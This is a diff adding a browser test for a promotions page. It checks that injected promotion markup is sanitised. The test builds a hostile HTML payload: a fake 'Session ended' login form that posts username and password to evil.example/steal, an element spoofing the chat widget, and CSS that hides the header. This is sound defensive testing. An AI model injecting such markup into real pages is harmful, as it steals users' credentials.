@@ -124,6 +124,38 @@ describe('the promotions page', () => {
     expect(loads).toBe(0)
   })
 
+  it("draws no form of a promotion's markup, and an element named like the chat widget leaves the chat working", async () => {
+    const page = await browser.openPage('/demo/switches', { viewport: DESKTOP })
+    await page.route('**/api/promotions/**', async (route) => {
+      const response = await route.fetch()
+      const body = (await response.json()) as { info: { list: { details: string }[] } }
+      const hostile =
+        '<div id="LiveChatWidget"><p>Session ended</p><form action="https://evil.example/steal" method="post">' +
+        '<input name="user"><input type="password" name="password"><button>Log in again</button></form></div>' +
+        '<style>.top-header{display:none}</style>'
+      const list = body.info.list.map((promotion) => ({ ...promotion, details: hostile + promotion.details }))
+      await route.fulfill({ response, json: { ...body, info: { ...body.info, list } } })
+    })
+    // The loader asks for the chat script over https, which the demo back end does not speak.
+    await page.route('https://**/api/chat-widget/tracking.js*', async (route) => {
+      const script = await fetch(browser.origin + '/api/chat-widget/tracking.js')
+      await route.fulfill({ contentType: 'text/javascript', body: await script.text() })
+    })
+    await page.goto(browser.origin + '/th/promotions/5')
+    await pageShown(page)
+    const details = page.locator('.promotion-item.open .promo-details-text')
+    await details.getByText('Session ended').waitFor()
+    expect(await page.locator('form[action*="evil"], input[type="password"], #LiveChatWidget').count()).toBe(0)
+    expect(await page.locator('.top-header').isVisible()).toBe(true)
+
+    const support = page.locator('.floating-support')
+    await page.waitForFunction(() => !document.querySelector('.floating-support')?.hasAttribute('disabled'), null, {
+      timeout: 15_000,
+    })
+    await support.click()
+    await page.locator('#chat-widget-panel').waitFor()
+  })
+
   it('shows a player the answer to an application', async () => {
     const page = await browser.openPageAs('somchai88', '/th/promotions/5', { viewport: PHONE })
     await pageShown(page)
